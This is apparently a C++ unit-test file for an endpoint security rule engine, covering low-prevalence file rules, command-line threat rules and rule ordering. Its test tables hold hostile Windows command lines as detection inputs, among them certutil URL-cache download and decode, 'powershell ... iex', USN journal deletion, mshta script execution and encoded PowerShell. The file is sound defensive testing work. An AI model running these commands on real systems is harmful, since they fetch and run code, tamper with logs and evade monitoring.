    const Values kol = {{CR, 30}, {LM, 0}, {SZ, 1048576}, {FS, seconds_days_ago(2)}, {PP, 3},
                        {SM, 0x80}, {API, 0}, {PK, 0}, {EM, 0}};
    // The environment bit 0x10000 is what lets this base pass; with the mask at 0 the rule fails
    // on attributes.
    const Values v2 = {{CR, 50}, {SM, 0}, {API, 0}, {EM, 0x10000}, {LM, 0}, {FA, 0}, {AD, 0}, {PK, 0},
                       {CT, file_time_days_ago(1)}, {ES, 100}};
    // 20000 appended bytes in a file of 100000 are 20%. ~3ull is -4 as a signed number. The rows
    // then raise the share to 80%, which fails with -4 but still gives a verdict once the
    // heuristic is 0.
    const Values v3 = {{CR, 50}, {SM, 0}, {API, 0}, {EM, 0}, {FA, 0}, {SZ, 100000}, {AD, 20000}, {PK, ~3ull},
                       {CT, file_time_days_ago(1)}, {ES, 100}};
    // Not const, unlike the other tables, because the loop below writes the creator's reputation
    // into the rows.
    Case cases[] = {
        {"new, rare, downloaded", kLowPrev, kLoad, kDownload, first, 4, "", 30},
        {"in documents", kLowPrev, kLoad, u"D:\\USERS\\A\\DOCUMENTS\\X.EXE", first, 1,
         "Rule: Identify new suspicious files seen on a small number of systems (327901) : failed on suspicious path"},
        {"9 days old", kLowPrev, kLoad, kDownload, with(first, {{CT, file_time_days_ago(9)}}), 1,
         "(327901) : failed on enterprise age 9.000000"},
        {"enterprise of 99", kLowPrev, kLoad, kDownload, with(first, {{ES, 99}}), 1,
         "Rule: Identify new suspicious files seen on a small number of systems (327901) : failed on enterprise "
         "size 99"},
        {"enterprise size unknown, offline", kLowPrev, kLoad, kDownload, with(first, {{ES, kAbsent}, {ST, 3}}), 0x601,
         "Failed to get RVN_ITEM_ID_ENTERPRISE_SIZE (offline)"},
        {"no trait", kLowPrev, kLoad, kDownload, with(first, {{SM, 0}}), 1, "(327901) : failed on attributes"},
        {"kol: new and rare", kLowPrevKol, kLoad, kDownload, kol, 4, "", 30},
        {"kol: seen on 4", kLowPrevKol, kLoad, kDownload, with(kol, {{PP, 4}}), 1},
        {"kol: location mask unreadable", kLowPrevKol, kLoad, kDownload, with(kol, {{LM, kAbsent}}), 0x204, "", 30},
        {"v2: traits", kLowPrevV2, kCreate, kDll, v2, 4, "", 30},
        {"v2: environment without 0x10000", kLowPrevV2, kCreate, kDll, with(v2, {{EM, 0}}), 1,
         "(196849) : failed on attributes"},
        {"v3: appended 20%", kLowPrevV3, kCreate, kDll, v3, 4, "", 30},
        {"v3: appended 80%, heuristic -4", kLowPrevV3, kCreate, kDll, with(v3, {{AD, 80000}}), 1,
         "(131318) : failed on attributes"},
        {"v3: appended 80%, heuristic 0", kLowPrevV3, kCreate, kDll, with(v3, {{AD, 80000}, {PK, 0}}), 4, "", 30},
        {"v3: 2 MiB and a byte", kLowPrevV3, kCreate, kDll, with(v3, {{SZ, 0x200001}}), 1,
         "(131318) : failed on RVN_ITEM_ID_PROFILE_FEATURE_FILE_SIZE"},
    };
    for (Case& c : cases) {
        // Set here so that the rows need not spell out the fields in between. The copy made after
        // the loop keeps the 70 as well.
        c.actor_reputation = 70;
        check(c);
    }
    // An installer with a good reputation speaks for what it writes.
    Case installed = cases[0];
    installed.what = "installed by the installer";
    // With file and reputation unchanged, the creator is the one input that differs from the first
    // row, so the changed answer is due to it.
    installed.actor = u"D:\\WINDOWS\\SYSTEM32\\MSIEXEC.EXE";
    // The copied reputation of 30 may stay, since check compares it only for rows that expect a
    // verdict.
    installed.result = 1;
    check(installed);
}

TEST_F(Suspicious, CommandLineRules) {
    const std::u16string rundll = u"D:\\WINDOWS\\SYSTEM32\\RUNDLL32.EXE";
    const std::u16string cmd = u"D:\\WINDOWS\\SYSTEM32\\CMD.EXE";
    const std::u16string powershell = u"D:\\WINDOWS\\SYSTEM32\\WINDOWSPOWERSHELL\\V1.0\\POWERSHELL.EXE";
    // The text before the padding has 42 units, so 179 letters bring the line to 221, the shortest
    // length these rows expect to be detected.
    const std::u16string encoded = u"powershell.exe -NoProfile -EncodedCommand " + std::u16string(179, u'A');
    // Guards the arithmetic: if the prefix were edited, the pair of rows at 221 and 220 units
    // would no longer sit on either side of the limit.
    ASSERT_EQ(encoded.size(), 221u);
    // The path column is the image of the created process here. Rows without a verdict still give
    // an empty log line and reputation 0, because the command line, creator and creator's
    // reputation follow them by position. The 220-unit line drops the first letter of the longer
    // one and keeps its encoded part whole.
    const Case cases[] = {
        {"data file run by rundll32 from a poor parent", kCmdThreat, kCreated, rundll, {}, 4,
         "Rule: Identify suspicious command parameter execution : setting rep ex", 15,
         u"rundll32.exe c:\\temp\\x.dat,Start", cmd, 50},
        {"printing from a good shell", kCmdThreat, kCreated, rundll, {}, 1, "", 0,
         u"rundll32.exe c:\\temp\\x.dat,print", cmd, 85},
        {"the journal row as written", kCmdThreat, kCreated, u"D:\\WINDOWS\\SYSTEM32\\FSUTIL.EXE", {}, 1, "", 0,
         u"fsutil usn deletejournal /D c:", cmd, 10},
        {"download row as written", kCmdThreat, kCreated, powershell, {}, 1, "", 0,
         u"powershell -c download $env:temp; iex x", cmd, 10},
        {"decode by certutil", kCmdThreatInEval, kCreated, u"D:\\WINDOWS\\SYSTEM32\\CERTUTIL.EXE", {}, 4, "", 15,
         u"certutil -decode a.txt a.exe", cmd, 70},
        {"certutil store", kCmdThreatInEval, kCreated, u"D:\\WINDOWS\\SYSTEM32\\CERTUTIL.EXE", {}, 1, "", 0,
         u"certutil -store my", cmd, 70},
        {"process creation by wmic", kCmdThreatInBeta, kCreated, u"D:\\WINDOWS\\SYSTEM32\\WBEM\\WMIC.EXE", {}, 4, "",
         15, u"wmic process call create calc.exe", cmd, 70},
        {"url cache split ending in f", kCmdThreatInBeta, kCreated, cmd, {}, 4, "", 15,
         u"cmd /c certutil -urlcache -split -f", cmd, 70},
        {"url cache split, not ending in f", kCmdThreatInBeta, kCreated, cmd, {}, 1, "", 0,
         u"cmd /c certutil -urlcache -split -f http://a/b.exe", cmd, 70},
        {"encoded command of 221 units", kDetectEncoded, kCreated, powershell, {}, 4, "", 15, encoded, cmd, 70},
        {"encoded command of 220 units", kDetectEncoded, kCreated, powershell, {}, 1, "", 0, encoded.substr(1), cmd,
         70},
        {"execution policy", kDetectEncoded, kCreated, powershell, {}, 1, "", 0,
         u"powershell.exe -ExecutionPolicy " + std::u16string(200, u'A'), cmd, 70},
        {"encoded command offline", kDetectEncoded, kCreated, powershell, {{ST, 3}}, 0x401, "", 0, encoded, cmd, 70},
    };
    for (const Case& c : cases) check(c);
}

// The host stops at the first verdict: the hidden-file rule comes before the sandbox's.
TEST_F(Suspicious, HiddenSystemDecidesBeforeTheSandbox) {
    // Satisfies both rules at once: attributes 6 with signed bits 0 for the hidden-file rule, and
    // 5 for the sandbox. The expected result in the row is not used, as this test does not call
    // check.
    const Case c{"both", kHiddenSystem, kLoad, kDll, {{FA, 6}, {SB, 0}, {RVN_ITEM_ID_VRD_REPUTATION, 5}, {ST, 1}}, 4};
    // The second turn is the control. It shows that the sandbox rule would have fired on this
    // target, so its silence in the first turn comes from the order of the rules.
    for (const bool hidden_disabled : {false, true}) {
        TraceLines lines;
        std::vector<std::unique_ptr<IRvnBaseObject>> keep;
        // Built anew in each turn, because the verdict of the first leaves a reputation on its
        // target.
        IRvnBaseObject* actor = actor_of(c, keep);
        IRvnBaseObject* target = target_of(c, keep);
        RuleRunRecord record{};
        record.event_id = kLoad;
        std::vector<BetaRuleRecord> trials;
        RuleNumberSet disabled;
        // The set takes the rule number, so the upper bits of the id are masked off: 196817
        // becomes 209.
        if (hidden_disabled) disabled.insert(kHiddenSystem & 0xFFFF);
        ASSERT_EQ(manager.ExecuteRules(record, kLoad, actor, target, disabled, {}, {}, trials), 0u);
        EXPECT_EQ(record.rule_id, hidden_disabled ? kVrdDirty : kHiddenSystem);
        // 15 in both turns, so the reputation cannot show which rule decided; the rule id and the
        // log count do.
        EXPECT_EQ(target->GetReputation(), 15);
        EXPECT_EQ(TraceLines::count("Rule: Identify files that Vrd reports as suspicious : setting rep"),
                  hidden_disabled ? 1 : 0);
    }
}

// Stands apart from the fixture, because the lines of interest are written during Initialize,
// which the fixture has finished before a test body starts.
TEST(SuspiciousRegistration, CommandThreatRegistersOnceAtEachLevel) {
    halvo::testing::PrivateRoot root;
    // Has to exist before Initialize, or the registration lines would be gone before they could be
    // counted.
    TraceLines lines;
    RvnEventManager manager;
    ASSERT_EQ(manager.Initialize(wide(kContent), 1, 214, FivePartVersion{{2, 1, 4, 1590, 1}}, FivePartVersion{},
                                 std::make_shared<CRvnDataProviderHost>()),
              0u);
    // One line for each of three levels. A higher count would mean a repeated registration, a
    // lower one a level without the rule.
    EXPECT_EQ(TraceLines::count("Rule: Identify suspicious command parameter execution (524527) : registered for"), 3);
}

}  // namespace

namespace {

// The longest command line a process object holds (32,766 units and the terminator) and
// lines built to make the patterns backtrack: every command-line rule of the event runs to
// an answer or to an engine limit, which the executor logs before it runs the next rule.
// Command lines of up to 32,766 units shaped to make backtracking patterns work hardest:
// real attacks padded behind keep their verdict, lines without one get none, and every
// command-line rule answers: none fails on the engine's limit.
TEST_F(Suspicious, HostileCommandLines) {
    const std::u16string rundll = u"D:\\WINDOWS\\SYSTEM32\\RUNDLL32.EXE";
    const std::u16string powershell = u"D:\\WINDOWS\\SYSTEM32\\WINDOWSPOWERSHELL\\V1.0\\POWERSHELL.EXE";
    const std::u16string mshta = u"D:\\WINDOWS\\SYSTEM32\\MSHTA.EXE";
    // Adds whole copies of pad while they fit, so the line can end a little short of units: 22
    // units plus 12-unit words stop at 32758, since one more would make 32770. pad must not be
    // empty, or the loop would not end. A line already longer than units comes back unchanged.
    auto padded = [](std::u16string line, std::u16string_view pad, std::size_t units = 32766) {
        while (line.size() + pad.size() <= units) line += pad;
        return line;
    };
    // Complete on its own, with the data file and the entry point in place, so the padding behind
    // it must not change the verdict.
    const std::u16string dat = u"rundll32.exe \"C:\\Users\\Public\\evil.dat\",DllRegisterServer ";
    const std::u16string regread = u"mshta javascript:a=new ActiveXObject(\"WScript.Shell\");a.RegRead(\"HKCU\\x\") ";
    // A reduced row: the creator and the other settings are the same for the whole table and are
    // filled in inside the loop.
    struct Hostile {
        const char* what;
        std::u16string image;
        std::u16string line;
        std::uint32_t decides;  // 0: no verdict
    } const lines[] = {
        {"rundll32 .dat, 1K of letters behind", rundll, padded(dat, u"a", 1024), kCmdThreat},
        {"rundll32 .dat, 32K of letters behind", rundll, padded(dat, u"a"), kCmdThreat},
        {"rundll32 .dat, 32K of blanks behind", rundll, padded(dat, u" "), kCmdThreat},
        {"script host RegRead, 32K of letters behind", mshta, padded(regread, u"a"), kCmdThreat},
        {"encoded, one space", powershell, padded(u"powershell -e", u"A"), kDetectEncoded},
        {"dotted words: a .dat and an entry point", rundll, padded(u"", u"a.dat "), kCmdThreat},
        {"letters only", rundll, padded(u"", u"a"), 0},
        {"powershell words", powershell, padded(u"powershell ", u" "), 0},
        {"download switches", powershell, padded(u"powershell bypass iex ", u"-w download "), 0},
        {"quotes and commas", rundll, padded(std::u16string(16383, u'"'), u","), 0},
    };
    for (const Hostile& h : lines) {
        SCOPED_TRACE(h.what);
        TraceLines trace;
        // Only carries the inputs for actor_of and target_of. The rule and result given here are
        // not compared, because the loop makes its own checks for whichever rule decides.
        Case c{h.what, kCmdThreat, kCreated, h.image, {}, 1, "", 0, h.line, u"D:\\WINDOWS\\SYSTEM32\\CMD.EXE", 10};
        std::vector<std::unique_ptr<IRvnBaseObject>> keep;
        IRvnBaseObject* actor = actor_of(c, keep);
        IRvnBaseObject* target = target_of(c, keep);
        RuleRunRecord record{};
        record.event_id = kCreated;
        std::vector<BetaRuleRecord> trials;
        // No rule is disabled, so the command-line rules of the event meet the same line one after
        // another, as they would in a real run.
        ASSERT_EQ(manager.ExecuteRules(record, kCreated, actor, target, {}, {}, {}, trials), 0u);
        // A pattern that gave up on the engine's limit would log this. Without the count, a line
        // expected to have no verdict could pass simply because its rule had failed.
        EXPECT_EQ(TraceLines::count("failed: regular expression"), 0);
        // A rule that is on ends the event with its verdict; one in trial records it.
        const bool on = h.decides && rules->GetRule(h.decides)->GetState(kCreated, SECURITY_LEVEL_DEFAULT) == RULE_STATE_ON;
        // For rows with decides at 0, on is false before the rule is looked up, so GetRule is not
        // asked for a rule 0.
        EXPECT_EQ(record.rule_id, on ? h.decides : 0u);
        EXPECT_EQ(target->GetReputation(), on ? 15 : 0);
        // A trial leaves the run record and the target alone, so its verdict has to be looked for
        // in the list.
        if (h.decides && !on) {
            const auto trial = std::find_if(trials.begin(), trials.end(),
                                            [&](const BetaRuleRecord& t) { return t.rule_id == h.decides; });
            // Fatal, because the iterator is dereferenced next.
            ASSERT_NE(trial, trials.end());
            EXPECT_EQ(trial->reputation, 15);
        }
        // In order, each command-line rule answered, until the verdict ended the event.
        for (std::uint32_t id : {kCmdThreat, kCmdThreatInEval, kCmdThreatInBeta, kDetectEncoded}) {
            // The log names a rule by number, the low 16 bits of its id, so 524527 shows up as
            // (239). Exactly one such line means the rule ran to its end, with or without a
            // verdict.
            EXPECT_EQ(TraceLines::count("Rule: (" + std::to_string(id & 0xFFFF) + ") : exiting"), 1) << id;
            // A rule that is on stops the event, so those after it have no line to find. A trial
            // does not stop it, and the loop goes on to check the rest.
            if (id == h.decides && on) break;
        }
    }
}

}  // namespace

namespace {

// A value of another type than its id names leaves the rule as an exception, which the
// executor logs before it runs the next rule of the event.
TEST_F(Suspicious, AValueOfAnotherTypeIsLoggedAndTheNextRuleRuns) {
    TraceLines trace;
    // The rest of the table keeps the event quiet: attributes 0 give the hidden-file rule nothing,
    // and a cloud value of 16 is just past the limit, so the cloud rule logs its value without a
    // verdict.
    const Case c{"typed", kVrdDirty, kLoad, kDll, {{FA, 0}, {RVN_ITEM_ID_CXQ_FILE_REPUTATION, 16}}, 1};
    std::vector<std::unique_ptr<IRvnBaseObject>> keep;
    IRvnBaseObject* actor = actor_of(c, keep);
    IRvnBaseObject* target = target_of(c, keep);
    RvnItem wrong;
    wrong.id = RVN_ITEM_ID_VRD_REPUTATION;
    // Stored as 64 bits on purpose. The provider double could not produce this mismatch, as
    // set_value picks the type from the id, so the item goes onto the target directly.
    wrong.value.set_uint64(5);
    target->SetAttribute(wrong);
    RuleRunRecord record{};
    record.event_id = kLoad;
    std::vector<BetaRuleRecord> trials;
    ASSERT_EQ(manager.ExecuteRules(record, kLoad, actor, target, {}, {}, {}, trials), 0u);
    // The failure line gives the whole id in hexadecimal: 0x100EA is 65770, the sandbox rule.
    EXPECT_EQ(TraceLines::count("Identify files that Vrd reports as suspicious (0x100EA) failed: "), 1);
    // The cloud rule comes after the sandbox rule in the event, so its line proves that the
    // exception ended one rule and not the run.
    EXPECT_EQ(TraceLines::count("Rule: Identify files that Cxq reports as suspicious (131324) : Cxq File Reputation 16"),
              1);
    // The failed rule must not count as a verdict: although 5 would be a detection in the right
    // type, the event ends undecided and the target keeps reputation 0.
    EXPECT_EQ(record.rule_id, 0u);
    EXPECT_EQ(target->GetReputation(), 0);
}

}  // namespace
